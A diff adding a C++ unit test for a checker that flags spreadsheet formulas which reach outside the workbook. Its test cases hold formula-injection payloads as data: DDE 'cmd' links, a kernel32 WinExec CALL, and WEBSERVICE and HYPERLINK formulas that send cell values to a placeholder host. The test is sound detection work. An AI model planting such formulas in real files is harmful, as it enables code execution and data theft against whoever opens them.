@@ -320,6 +320,51 @@ TEST_F(OfficeChecks, Packages) {
                   .starts_with("Failed to inspect OOXML archive part: "));
 }
 
+TEST_F(OfficeChecks, FormulasThatReachOut) {
+  const struct {
+    const char* formula;
+    std::optional<std::string> refused;
+    bool hyperlink_from_cells;
+  } cases[] = {
+      {"cmd|' /C calc'!A0", "a DDE link", false},
+      {"SUM(A1:A3)+cmd|'/c x'!'B1'", "a DDE link", false},
+      {"'a|b'!A1+1", std::nullopt, false},
+      {"\"x|y\"&A1", std::nullopt, false},
+      {"WEBSERVICE(\"http://127.0.0.1/x?d=\"&B2)", "the external-call function WEBSERVICE", false},
+      {"_xlfn.WEBSERVICE(A1)", "the external-call function WEBSERVICE", false},
+      {"call (\"kernel32\",\"WinExec\",\"JCJ\",\"calc\",0)", "the external-call function CALL", false},
+      {"REGISTER.ID(\"a\",\"b\")", "the external-call function REGISTER.ID", false},
+      {"RECALL(A1)", std::nullopt, false},
+      {"\"CALL(\"&A1", std::nullopt, false},
+      {"HYPERLINK(\"http://h/?d=\"&B2,\"go\")", std::nullopt, true},
+      {"HYPERLINK(C3)", std::nullopt, true},
+      {"HYPERLINK(\"https://example.com/A1\",\"docs\")", std::nullopt, false},
+      {"SUM(A1:B2)", std::nullopt, false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.formula);
+    EXPECT_EQ(refused_formula_reason(c.formula), c.refused);
+    EXPECT_EQ(builds_hyperlink_from_cells(c.formula), c.hyperlink_from_cells);
+  }
+
+  // In a package: the formula as a sheet stores it, entities and all.
+  const fs::path p = dir.path() / "f.xlsx";
+  const auto package = [&](const std::string& cell) {
+    fs::remove(p);
+    write_zip(p, {{"[Content_Types].xml", "<Types/>"}, {"_rels/.rels", "<Relationships/>"},
+                  {"xl/workbook.xml", "<w/>"}, {"xl/worksheets/sheet1.xml", "<x:sheetData><x:c>" + cell + "</x:c></x:sheetData>"}});
+  };
+  package("<x:f>cmd|&apos; /C calc&apos;!A0</x:f><x:v>0</x:v>");
+  EXPECT_EQ(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet))),
+            "Final XLSX has a formula that reaches outside the workbook (a DDE link) in 'xl/worksheets/sheet1.xml'.");
+  package("<x:f t=\"shared\" ref=\"A1:A2\" si=\"0\">HYPERLINK(&quot;http://h/?d=&quot;&amp;B2)</x:f>");
+  std::vector<std::string> warnings;
+  EXPECT_EQ(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet), &warnings)), "");
+  ASSERT_EQ(warnings.size(), 1u);
+  EXPECT_TRUE(warnings[0].starts_with("A HYPERLINK in 'xl/worksheets/sheet1.xml' builds its target from cells: "))
+      << warnings[0];
+}
+
 TEST_F(OfficeChecks, Manifests) {
   const fs::path final_file = dir.path() / "w/final/r.docx";
   put_file(final_file, "x");
